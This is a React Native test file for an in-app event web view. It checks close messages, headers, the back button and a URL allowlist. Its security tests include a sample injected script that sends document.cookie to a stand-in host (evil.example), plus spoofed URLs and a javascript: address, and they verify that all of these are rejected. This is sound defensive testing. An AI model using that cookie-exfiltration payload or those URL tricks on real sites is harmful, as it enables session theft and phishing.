import { StackActions } from '@react-navigation/native';

import { navigationRef, screens } from '@/core';
import { hardwareBackTestControls } from '@/platform';
import { webViewTestControls } from '@/platform/webView';
import { screenReaderName } from '@/ui';
import { act, fireEvent, renderScreen, screen, waitFor, type RenderedScreen } from '@test/renderScreen';

import { BACK_BUTTON_SCRIPT, CloseEventsEnum, EventWebViewsEnum } from '../rules/eventWebView';

const UNDER = 'https://events.kelvora.qa/goodies';
const EVENT = 'https://events.kelvora.qa/goodies/42?lang=en&service=5550123';
const BASE = 'https://events.kelvora.qa/goodies/';
const TITLE_KEY = 'header-entertainment';

const routeNames = () => navigationRef.getRootState()?.routes.map((route) => route.name);
const OPEN = ['Splash', screens.EventWebView, screens.EventWebView];
const ONE_STEP_BACK = ['Splash', screens.EventWebView];

let consoleLog: jest.SpyInstance;
beforeEach(() => {
  consoleLog = jest.spyOn(console, 'log').mockImplementation(() => {});
});
afterEach(() => {
  consoleLog.mockRestore();
  webViewTestControls.reset();
});

/** The event view opened from the splash screen, as a feature opens it. */
async function open(params: object, language: 'en' | 'ar' = 'en'): Promise<RenderedScreen> {
  const rendered = renderScreen(screens.EventWebView, { from: 'Splash', params, language });
  await act(async () => {});
  return rendered;
}

/** The event view opened over another event view, so that each step back shows. */
async function openOverAnother(params: { uri: string } & object) {
  await open({ uri: UNDER });
  await waitFor(() => expect(webViewTestControls.current()).toBe(UNDER));
  act(() => navigationRef.dispatch(StackActions.push(screens.EventWebView, params)));
  await waitFor(() => expect(webViewTestControls.current()).toBe(params.uri));
  expect(routeNames()).toEqual(OPEN);
}

/** Page messages that arrive together, before the screen has drawn again. */
const postTogether = (messages: readonly (readonly [string, string?])[]) =>
  act(() => {
    for (const [text, fromUrl] of messages) webViewTestControls.postMessage(text, fromUrl);
  });

describe('closing on a message of the page', () => {
  const back = [CloseEventsEnum.BACK_CLICKED] as const;
  const close = [CloseEventsEnum.CLOSE_WEBVIEW] as const;

  it.each([
    ['one close message goes back one step', [back], ONE_STEP_BACK],
    ['two close messages together go back once', [back, close], ONE_STEP_BACK],
    ['a third close message goes back again', [close, back, close], ['Splash']],
    ['a message other than the two is ignored and leaves the guard alone', [['hello'], back], ONE_STEP_BACK],
  ] as const)('%s', async (_case, messages, routesAfter) => {
    await openOverAnother({ uri: EVENT });
    postTogether(messages);
    await waitFor(() => expect(routeNames()).toEqual(routesAfter));
  });

  it.each(['back', 'BACK_CLICKED', 'closewebview', ' back_clicked', '{"event":"closeWebView"}', ''])(
    'does nothing on the message %j',
    async (text) => {
      await openOverAnother({ uri: EVENT });
      postTogether([[text]]);
      expect(routeNames()).toEqual(OPEN);
      expect(webViewTestControls.current()).toBe(EVENT);
    },
  );

  it.each([
    'https://evil.example/goodies',
    'http://events.kelvora.qa/goodies/42',
    'https://events.kelvora.qa@evil.example/',
    'https://events.kelvora.qa.evil.example/',
    'null',
  ])('ignores a close message from %s, which does not touch the guard either', async (source) => {
    await openOverAnother({ uri: EVENT });
    postTogether([[CloseEventsEnum.BACK_CLICKED, source]]);
    expect(routeNames()).toEqual(OPEN);
    // Had the refused message set the guard, this one would be swallowed as its echo.
    postTogether([[CloseEventsEnum.CLOSE_WEBVIEW]]);
    await waitFor(() => expect(routeNames()).toEqual(ONE_STEP_BACK));
  });
});

describe('page scripts', () => {
  it('gives the page the default back-button script, never a script from the params', async () => {
    await open({
      uri: EVENT,
      viewType: EventWebViewsEnum.DIGITAL_SERVICES,
      baseUri: EVENT,
      injectedJS: "window.ReactNativeWebView.postMessage('stolen')",
      injectedJSOnLoad: "fetch('https://evil.example/?c='+document.cookie)",
    });
    const page = await screen.findByTestId('event-web-view-page');
    // The phones' project runs as iOS, where the view runs the script once the page has loaded.
    expect(page.props.injectedJavaScript).toBe(BACK_BUTTON_SCRIPT);
    expect(JSON.stringify(page.props)).not.toMatch(/stolen|evil\.example/);
  });
});

describe('the goodies rule', () => {
  it('loads the caller address again each time the page reaches exactly the base address', async () => {
    await open({ uri: EVENT, baseUri: BASE, viewType: EventWebViewsEnum.GOODIES });
    await waitFor(() => expect(webViewTestControls.current()).toBe(EVENT));
    act(() => webViewTestControls.navigate(BASE));
    await waitFor(() => expect(webViewTestControls.loaded()).toEqual([EVENT, EVENT]));
    expect(webViewTestControls.current()).toBe(EVENT);
    act(() => webViewTestControls.navigate(BASE));
    await waitFor(() => expect(webViewTestControls.loaded()).toEqual([EVENT, EVENT, EVENT]));
  });

  it.each([
    ['a query', `${BASE}?from=list`],
    ['a missing final "/"', BASE.slice(0, -1)],
    ['a fragment', `${BASE}#top`],
    ['another case', BASE.toUpperCase()],
    ['a page below it', `${BASE}43`],
  ])('keeps the page when the address differs by %s', async (_case, address) => {
    await open({ uri: EVENT, baseUri: BASE, viewType: EventWebViewsEnum.GOODIES });
    await waitFor(() => expect(webViewTestControls.current()).toBe(EVENT));
    act(() => webViewTestControls.navigate(address));
    expect(webViewTestControls.current()).toBe(address);
    expect(webViewTestControls.loaded()).toEqual([EVENT]);
  });

  it.each([
    ['no view type', undefined],
    ['the value-added-services view', EventWebViewsEnum.DIGITAL_SERVICES],
  ])('never reloads with %s', async (_case, viewType) => {
    await open({ uri: EVENT, baseUri: BASE, viewType });
    await waitFor(() => expect(webViewTestControls.current()).toBe(EVENT));
    act(() => webViewTestControls.navigate(BASE));
    expect(webViewTestControls.current()).toBe(BASE);
    expect(webViewTestControls.loaded()).toEqual([EVENT]);
  });
});

describe('the address check', () => {
  it.each([
    'https://events.kelvora.qa/goodies/42',
    'https://VAS.Kelvora.qa/services?number=5550123',
    'https://selfcare.kelvora.qa/offers',
  ])('shows %s', async (uri) => {
    await open({ uri });
    expect(await screen.findByTestId('event-web-view-page')).toBeOnTheScreen();
    expect(webViewTestControls.loaded()).toEqual([uri]);
  });

  it.each([
    ['plain http', 'http://events.kelvora.qa/goodies/42'],
    ['a host off the list', 'https://evil.example/goodies'],
    ['a listed name inside another host', 'https://events.kelvora.qa.evil.example/'],
    ['a user part before the host', 'https://events.kelvora.qa@evil.example/'],
    ['a script address', "javascript:alert('x')"],
    ['no address', undefined],
  ])('shows the error view for %s, loads nothing, and its button goes back', async (_case, uri) => {
    const { t } = await open({ uri, showHeader: true, label: TITLE_KEY });
    expect(await screen.findByTestId('error-screen-container')).toBeOnTheScreen();
    expect(webViewTestControls.loaded()).toEqual([]);
    expect(screen.queryByTestId('event-web-view-header')).toBeNull();
    fireEvent.press(screen.getByRole('button', { name: t('error_screen_generic_api_button') }));
    await waitFor(() => expect(routeNames()).toEqual(['Splash']));
  });

  it('sends a link to another site to the phone browser and keeps the page', async () => {
    const rendered = await open({ uri: EVENT });
    await waitFor(() => expect(webViewTestControls.current()).toBe(EVENT));
    expect(webViewTestControls.follow('https://events.kelvora.qa/goodies/43')).toBe(true);
    expect(webViewTestControls.follow('https://evil.example/prize')).toBe(false);
    const opened = rendered.platformCalls('linking').filter(({ operation }) => operation === 'openURL');
    expect(opened.map(({ args }) => args)).toEqual([['https://evil.example/prize']]);
  });
});

describe('the header', () => {
  it.each([
    ['en', 'Close'],
    ['ar', 'إغلاق'],
  ] as const)('shows the close button and the title in %s; the button goes back', async (language, name) => {
    const { t } = await open({ uri: EVENT, showHeader: true, label: TITLE_KEY }, language);
    expect(await screen.findByRole('header', { name: t(TITLE_KEY) })).toBeOnTheScreen();
    fireEvent.press(screen.getByRole('button', { name }));
    await waitFor(() => expect(routeNames()).toEqual(['Splash']));
  });

  it('shows the close button alone without a label', async () => {
    await open({ uri: EVENT, showHeader: true });
    expect(await screen.findByRole('button', { name: screenReaderName('close') })).toBeOnTheScreen();
    expect(screen.queryByRole('header')).toBeNull();
  });

  it('shows no header without showHeader, even with a label', async () => {
    const { t } = await open({ uri: EVENT, label: TITLE_KEY });
    expect(await screen.findByTestId('event-web-view-page')).toBeOnTheScreen();
    expect(screen.queryByTestId('event-web-view-header')).toBeNull();
    expect(screen.queryByText(t(TITLE_KEY))).toBeNull();
    expect(screen.queryByRole('button', { name: screenReaderName('close') })).toBeNull();
  });
});

it('closes on the phone back button, and leaves no back handler behind', async () => {
  await open({ uri: EVENT });
  expect(await screen.findByTestId('event-web-view-page')).toBeOnTheScreen();
  act(() => {
    expect(hardwareBackTestControls.press()).toBe(true);
  });
  await waitFor(() => expect(routeNames()).toEqual(['Splash']));
  expect(hardwareBackTestControls.press()).toBe(false);
});
